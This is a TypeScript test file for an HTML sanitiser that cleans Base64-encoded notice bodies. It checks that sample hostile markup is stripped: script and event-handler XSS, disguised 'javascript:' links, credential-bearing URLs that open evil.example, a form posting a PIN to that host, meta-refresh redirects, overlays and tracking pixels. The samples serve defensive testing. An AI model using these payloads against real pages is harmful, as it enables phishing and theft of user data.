import { describe, expect, it } from 'vitest';
import { outsideAddressKind } from '../../platform/outside_address';
import { noticeBodyHtml, sanitizeNoticeHtml } from './notice_html';

const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');

function parse(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = html;
  return holder;
}

const harmlessTags = new Set(
  'A ABBR B BLOCKQUOTE BR CODE DD DEL DIV DL DT EM H1 H2 H3 H4 H5 H6 HR I INS LI MARK OL P PRE Q S SMALL SPAN STRONG SUB SUP U UL'.split(
    ' ',
  ),
);

/** What no sanitised body may hold, whatever went in. */
function expectHarmless(html: string): void {
  for (const element of parse(html).querySelectorAll('*')) {
    expect(harmlessTags).toContain(element.tagName);
    for (const attribute of element.getAttributeNames()) {
      expect(['href', 'title', 'dir', 'lang']).toContain(attribute);
    }
    const href = element.getAttribute('href');
    if (href !== null) expect(outsideAddressKind(href)).toBeDefined();
  }
}

describe('sanitizeNoticeHtml', () => {
  it.each([
    ['a script', '<p>Before</p><script>alert(1)</script><p>after</p>', 'Beforeafter'],
    ['a script inside svg', '<p>Text</p><svg><script>alert(1)</script></svg>', 'Text'],
    ['an event handler', '<img src="x" onerror="alert(1)"><p onclick="alert(2)">Text</p>', 'Text'],
    ['a javascript: link', '<a href="javascript:alert(1)">Text</a>', 'Text'],
    ['a disguised javascript: link', '<a href=" jAvAsCrIpT&#58;alert(1)">Text</a>', 'Text'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">Text</a>', 'Text'],
    ['a relative link into the app', '<a href="/about">Text</a>', 'Text'],
    [
      'a link with a user and password',
      '<a href="https://user:pass@evil.example/">Text</a>',
      'Text',
    ],
    [
      'a link that names one host and opens another',
      '<a href="https://shop.example@evil.example/">Text</a>',
      'Text',
    ],
    ['a link with an empty user', '<a href="https://@evil.example/">Text</a>', 'Text'],
    [
      'a link with an escaped user',
      '<a href="https://shop.example&#64;evil.example/">Text</a>',
      'Text',
    ],
    ['an iframe', '<iframe src="https://evil.example"></iframe>Text', 'Text'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">Text', 'Text'],
    ['a style sheet', '<style>body{display:none}</style>Text', 'Text'],
    [
      'a linked style sheet',
      '<link rel="stylesheet" href="https://evil.example/x.css">Text',
      'Text',
    ],
    [
      'an inline style that covers the app',
      '<div style="position:fixed;inset:0;z-index:9999">Text</div>',
      'Text',
    ],
    [
      'a class borrowed from the app',
      '<span class="MuiBackdrop-root" id="root">Text</span>',
      'Text',
    ],
    [
      'a form',
      '<form action="https://evil.example"><input name="pin"><button>Send</button></form>Text',
      'SendText',
    ],
    [
      'a refresh and a base',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">Text',
      'Text',
    ],
    ['an image', '<img src="https://tracker.example/pixel.gif">Text', 'Text'],
  ])('removes %s and keeps the text', (_case, hostile, text) => {
    const html = sanitizeNoticeHtml(hostile);
    expectHarmless(html);
    expect(parse(html).textContent).toBe(text);
  });

  it('keeps text structure and links to outside addresses', () => {
    const body =
      '<h3>Privacy policy</h3>\n<p dir="rtl" lang="ar"><b>مرحبا</b> <i>world</i><br>line</p>' +
      '<ul><li><a href="https://example.com/policy" title="Policy">Policy</a></li>' +
      '<li><a href="mailto:help@example.com">Mail</a></li><li><a href="tel:+123">Call</a></li>' +
      '<li><a href="https://example.com/a@b">At in the path</a></li></ul>';
    expect(sanitizeNoticeHtml(body)).toBe(body);
  });

  it('refuses a window the sanitiser cannot work in rather than passing the HTML through', () => {
    // Without a working DOM the sanitiser itself would hand back its input untouched.
    const view = { document: { nodeType: 9 } } as unknown as Parameters<
      typeof sanitizeNoticeHtml
    >[1];
    expect(() => sanitizeNoticeHtml('<img src=x onerror=alert(1)>', view)).toThrow(
      'cannot be sanitised',
    );
  });
});

describe('noticeBodyHtml', () => {
  it('decodes Base64, then UTF-8, then sanitises', () => {
    expect(noticeBodyHtml(base64('<p onclick="x()">سلام — ok</p><script>x()</script>'))).toBe(
      '<p>سلام — ok</p>',
    );
  });

  it.each([
    ['not Base64', '<p>plain</p>', 'not valid Base64'],
    ['not UTF-8', Buffer.from([0x3c, 0xff, 0xfe, 0x3e]).toString('base64'), 'not valid UTF-8'],
  ])('throws on a body that is %s', (_case, body, message) => {
    expect(() => noticeBodyHtml(body)).toThrow(message);
  });
});
